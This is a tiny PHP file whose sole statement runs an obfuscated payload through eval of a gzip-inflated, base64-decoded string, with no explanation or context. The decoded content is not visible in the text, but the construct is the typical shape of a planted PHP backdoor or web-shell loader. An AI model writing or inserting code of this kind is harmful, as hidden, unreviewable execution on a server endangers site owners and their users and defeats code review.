<?php
eval(gzinflate(base64_decode('y0xT0FBMzS0oqdRQiQ9yDQx1DQ6JVi9Rj9XUVKhWSE3OyFdQz89Wt1aoBQA=')));
